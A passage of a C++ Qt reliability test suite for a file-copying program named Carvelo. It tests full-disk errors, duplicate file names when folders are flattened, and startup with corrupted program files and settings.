    rig.listToCard({"C:\\Docs\\a.txt|F"});

    rig.startCopying();

    QCOMPARE(rig.host.shown(), QStringList{"Done."});
    QCOMPARE(leftovers(), 0);
    const Tree after = rig.tree('E', "From_PC");
    QVERIFY(after.at("movie.mp4") == old);
    QCOMPARE(after.at(".carvelo-notes.tmp"), QByteArray("not ours"));
    QCOMPARE(after.at("a.txt"), QByteArray("a"));
}

void ReliabilityTest::cardFull_300Entries_oneReportRunEnds() {
    Rig rig;
    SmallFilesystem card(rig.root('E'), 2 << 20);
    QStringList entries;
    for (int i = 0; i < 300; ++i) {
        const QByteArray name = "f" + QByteArray::number(i).rightJustified(3, '0') + ".bin";
        QVERIFY(rig.put('C', "Many/" + name, patterned(32 << 10, char('a' + i % 26))));
        entries << "C:\\Many\\" + QString::fromLatin1(name) + "|F";
    }
    int written = 0;
    if (!card.mounted()) {
        rig.onWrite = [&](const QByteArray&, qint64) {
            if (++written > 40)
                throw HostError(QStringLiteral("Disk full"), HostError::Kind::DestinationFull);
        };
    }
    rig.listToCard(entries);
    inject();

    rig.startCopying();

    const QStringList shown = rig.host.shown();
    QCOMPARE(shown.size(), 2);
    QVERIFY2(shown[0].startsWith("E186 Disk full: C:\\Many\\f"), qPrintable(shown[0]));
    QCOMPARE(shown[1], QStringLiteral("Done."));
    const Tree after = rig.tree('E', "From_PC");
    VERIFY_NOTHING_LOST(Tree(), after, subtree(rig.tree('C', "Many"), {}, {}));
    QVERIFY(after.size() > 10 && after.size() < 300);
}

void ReliabilityTest::flattened_sameNames_laterKeptOutOneReport() {
    Rig rig;
    QStringList entries;
    for (const char* folder : {"a", "b", "c"}) {
        for (const char* name : {"IMG_0001.JPG", "IMG_0002.JPG"}) {
            QVERIFY(rig.put('C', QByteArray(folder) + '/' + name, QByteArray(folder) + name));
            entries << QString("C:\\%1\\%2|F").arg(folder, name);
        }
    }
    QVERIFY(rig.put('E', "From_PC/IMG_0001.JPG", "on the card before"));
    rig.listToCard(entries);
    inject();

    rig.startCopying();

    QCOMPARE(rig.host.shown(),
             QStringList() << report(186, "Not copied, a file of the same name was copied earlier "
                                          "in this run: 4 files, first: C:\\b\\IMG_0001.JPG")
                           << "Done.");
    // The file from before the run was replaced by the first; the later ones kept out.
    QCOMPARE(rig.tree('E', "From_PC"),
             (Tree{{"IMG_0001.JPG", "aIMG_0001.JPG"}, {"IMG_0002.JPG", "aIMG_0002.JPG"}}));
}

// ---- Files beside the program ---------------------------------------------------------------

void ReliabilityTest::programFiles_broken_startupCompletesAndCopyRuns_data() {
    QTest::addColumn<QString>("file"); // relative to the program folder; "settings" for those
    QTest::addColumn<QByteArray>("content");
    const QStringList files{"HAND-M.CUR", "x/o.cjs", "Splash/welcome.png"};
    quint32 seed = 1;
    for (const QString& file : files) {
        const QByteArray shipped = shippedAsset(file);
        QTest::addRow("%s empty", qPrintable(file)) << file << QByteArray();
        QTest::addRow("%s truncated", qPrintable(file)) << file << shipped.left(shipped.size() / 2);
        QTest::addRow("%s random", qPrintable(file)) << file << randomBytes(4096, seed++);
    }
    QTest::newRow("settings random") << "settings" << randomBytes(4096, 99);
    QTest::newRow("settings truncated") << "settings" << QByteArray("[Carvelo]\nOption1=Tr");
}

void ReliabilityTest::programFiles_broken_startupCompletesAndCopyRuns() {
    QFETCH(QString, file);
    QFETCH(QByteArray, content);
    Rig rig;
    if (file == "settings") {
        QVERIFY(QDir().mkpath(QFileInfo(rig.host.settingsFile()).path()));
        QVERIFY(writeFile(QFile::encodeName(QFileInfo(rig.host.settingsFile()).path()),
                          QFile::encodeName(QFileInfo(rig.host.settingsFile()).fileName()),
                          content));
        rig.host.settings().sync();
    } else {
        QVERIFY(QDir().mkpath(rig.host.nativeApplicationPath()));
        QVERIFY(writeFile(QFile::encodeName(rig.host.nativeApplicationPath()),
                          QFile::encodeName(file), content));
    }
    QVERIFY(rig.put('E', "DCIM/a.jpg", "photo"));
    inject();

    rig.start();

    QCOMPARE(rig.window.windowTitle(), QStringLiteral("Carvelo"));
    rig.cardToComputer();
    rig.startCopying();
    QCOMPARE(rig.host.shown(), QStringList{"Done."});
    QCOMPARE(rig.tree('C', "SANDISK"), (Tree{{"DCIM", kFolder}, {"DCIM/a.jpg", "photo"}}));
}

// QtTest prints its totals after the last case; the tally must come after them, last.
int main(int argc, char** argv) {
    // Mounts made by the suite live in a namespace of its own, so none outlives the process.
    if (::geteuid() == 0 && ::unshare(CLONE_NEWNS) == 0)
        ::mount(nullptr, "/", nullptr, MS_REC | MS_PRIVATE, nullptr);
    QApplication app(argc, argv);
    int failed = 0;
    {
        ReliabilityTest test;
        failed = QTest::qExec(&test, argc, argv);
    }
    const Tally& t = tally();
    std::fflush(stdout);
    std::fflush(stderr);
    std::printf("faults %d injected, %d survived, %d lost\n", t.injected, t.survived, t.lost);
    std::fflush(stdout);
    return failed != 0 || t.lost != 0 ? 1 : 0;
}

#include "reliability.moc"
